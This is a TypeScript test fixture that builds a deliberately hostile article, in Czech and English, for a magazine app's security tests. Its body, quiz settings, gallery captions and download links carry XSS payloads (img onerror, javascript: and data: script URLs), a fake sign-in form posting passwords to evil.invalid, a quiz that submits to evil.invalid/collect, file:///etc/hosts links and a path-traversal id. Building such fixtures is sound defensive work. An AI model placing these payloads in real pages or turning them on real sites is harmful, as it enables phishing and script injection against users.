/*
 * Builds one story per language whose body, quiz settings, gallery captions and download links
 * carry payloads, in the record shape of an ordinary article. buildHostileArticles picks the id,
 * has body produce the HTML and adds the download records. The body draws its pictures through the
 * media library passed in, which registers their files, and embeds the quiz with its settings as
 * escaped JSON. Script payloads share one counter expression, so a run through any of those routes
 * shows up in the same place.
 */
import { ORIGIN_TOKEN } from '../origin';
import { escapeHtml } from '../util/text';
import { galleryMarkup, galleryPictures } from './markup';
import type { MediaLibrary } from './media-library';
import type { KnowledgeTestSettings } from './quiz';
import type { ArticleRecord, Language, Texts } from './types';

/**
 * A story that an attacker with one editor account could have written: every text the article
 * screen or its scripts insert, every address it may open and every id it puts into a path carries
 * a payload. Reachable by id only (`articles/detail/1901`, English 5901), never listed, so the
 * feeds keep their counts. Whatever would run bumps `window.__velmoraInjected`; whatever would
 * leave the machine goes to a host under `evil.invalid`.
 */
export const HOSTILE_ARTICLE_IDS: Record<Language, number> = { cs: 1901, en: 5901 };

/**
 * The .invalid top-level domain is reserved and does not resolve, so a followed link or a
 * submitted form reaches no real server. The link-at address in body spells the host out itself
 * and has to be changed along with this one.
 */
export const HOSTILE_HOST = 'https://evil.invalid';
/**
 * Counts from an unset variable: the first run gives 1, the second 2. It contains no double quote
 * or angle bracket, so it fits unescaped into the onerror attribute below.
 */
const RUN = 'window.__velmoraInjected=(window.__velmoraInjected||0)+1';
const PICTURE = `<img src="x" onerror="${RUN}">`;
const T = (cs: string, en: string): Texts => ({ cs, en });

/**
 * Plain wording without payloads. The question, intro and login texts go into HTML unescaped, so a
 * < or & added here would be parsed as markup.
 */
const TEXT = {
  title: T('Archiv: neověřený příspěvek', 'Archive: an unverified contribution'),
  intro: T('Příspěvek převzatý z cizího zdroje.', 'A contribution taken over from elsewhere.'),
  question: T('Kolik kol má vůz?', 'How many wheels does a car have?'),
  login: T('Přihlaste se znovu', 'Please sign in again'),
};

/** Settings of a one-question test whose texts and contest address are payloads. */
function settings(language: Language): KnowledgeTestSettings {
  // Each result and error text starts with the picture payload and ends in its own word, which
  // shows which text was inserted. The testId equals the data-id of the quiz block and the ending
  // of qr-check-hostile; keep the three equal.
  return {
    lock: false,
    email: false,
    country: false,
    testId: 'hostile',
    ajaxUrl: `${HOSTILE_HOST}/collect`,
    resultPageVariants: { '0-1.1': `<p class="rating">${PICTURE}${TEXT.question[language]}</p>` },
    error: {
      email: `${PICTURE}e-mail`,
      country: `${PICTURE}country`,
      check: `${PICTURE}consent`,
      used: `${PICTURE}used`,
      general: `${PICTURE}general`,
    },
    lang: language,
  };
}

function quiz(language: Language): string {
  // Ids and classes follow the position, not the text: "2" becomes hq-0 with qa-x4f1 and "4"
  // becomes hq-1 with qa-x2c9. Reordering the answers moves the classes.
  const answers = ['2', '4']
    .map(
      (text, index) =>
        `<li><label for="hq-${index}"><input type="checkbox" id="hq-${index}" class="${index === 1 ? 'qa-x2c9' : 'qa-x4f1'}"> ${text}</label></li>`,
    )
    .join('');
  // Escaping turns the JSON into plain text of the first div, so its payloads become markup only
  // if a script parses it and inserts the strings as HTML. Elements open in one string and close
  // in a later one; the last string closes both questions and knowledge-test.
  return [
    `<div class="jsonStruct">${escapeHtml(JSON.stringify(settings(language)))}</div>`,
    '<div class="knowledge-test" data-id="hostile"><div class="questions">',
    `<div class="question active"><div class="wyg"><h3>${TEXT.question[language]}</h3></div>`,
    `<div class="radios"><ul class="answers">${answers}</ul></div>`,
    '<a href="#" class="btn btn-show-results disabled">Finish quiz</a></div>',
    '<div class="question question-results"><div class="results"><span>0</span><div></div></div>',
    '<div class="input-info"><input type="email" id="qr-mail"><input type="text" id="qr-country">',
    '<input type="checkbox" id="qr-check-hostile"><div class="err"></div>',
    '<a href="#" class="btn btn-submit">Send</a></div></div>',
    '<div class="question question-results"><div class="result-page-text"><span>0</span><div></div></div></div>',
    '</div></div>',
  ].join('\n');
}

function body(language: Language, media: MediaLibrary): string {
  // Both languages use the same base path, so the second call gets the addresses already
  // registered by the first.
  const pictures = galleryPictures(
    media,
    '/wp-content/uploads/2026/12/velmora-hostile',
    3,
    (i) => ({
      title: `Hostile ${i + 1}`,
      content: `<p>${PICTURE}Picture ${i + 1}</p>`,
    }),
  );
  // The data address contains a script tag; escaping keeps it inside the attribute, and the
  // browser decodes it back to the full address.
  const fallback = (kind: string, href: string): string =>
    `<p><a class="link-${kind}" href="${escapeHtml(href)}" data-post-id="39999">${kind}</a></p>`;
  return [
    '<div class="entry-content">',
    `<p>${TEXT.intro[language]}</p>`,
    // A stylesheet of the body would restyle the whole app.
    '<style>ion-tab-bar { display: none !important; }</style>',
    `<form class="fake-login" action="${HOSTILE_HOST}/login" method="post"><p>${TEXT.login[language]}</p><input name="user"><input type="password" name="password"><button type="submit">OK</button></form>`,
    `<form class="own-form" action="${ORIGIN_TOKEN}/magazine/${language}/vote" method="get"><input name="vote"></form>`,
    fallback('javascript', `javascript:${RUN}`),
    fallback('data', `data:text/html,<script>${RUN}</script>`),
    fallback('file', 'file:///etc/hosts'),
    `<p><a class="link-dotdot" href="${ORIGIN_TOKEN}/magazine/${language}/archive/" data-post-id="../../contacts?">archive</a></p>`,
    '<p><a class="link-at" href="@evil.invalid/direct-download/2026/12/catalogue.pdf">PDF</a></p>',
    galleryMarkup(media, language, 'hostile', TEXT.title[language], pictures),
    quiz(language),
    '</div>',
  ].join('\n');
}

/** The hostile story in both languages; its media box holds documents with foreign schemes. */
export function buildHostileArticles(media: MediaLibrary): ArticleRecord[] {
  // Without "as const" the elements would widen to string and could not index the per-language
  // records.
  return (['cs', 'en'] as const).map((language) => {
    const id = HOSTILE_ARTICLE_IDS[language];
    // The link is stored as given and never passes through the media library, so no file is
    // registered for it, although the type says pdf.
    const document = (type: string, link: string, title: string) => ({
      type,
      link,
      title,
      caption: title,
      published_at: '2026-12-01T10:00:00+01:00',
    });
    return {
      articleId: id,
      articleType: 'story',
      title: TEXT.title[language],
      dateOfPublication: '2026-12-01T10:00:00+01:00',
      images: [],
      body: body(language, media),
      excerpt: TEXT.intro[language],
      downloadFiles: [
        document('pdf', `javascript:${RUN}`, 'javascript'),
        document('pdf', `data:text/html,<script>${RUN}</script>`, 'data'),
        document('pdf', 'file:///etc/hosts', 'file'),
      ],
      link: `${ORIGIN_TOKEN}/magazine/${language}/archive/`,
      linkVelmora: '',
      categories: [],
      featured: false,
      lumvistaPostId: id + 30000,
      language,
    };
  });
}
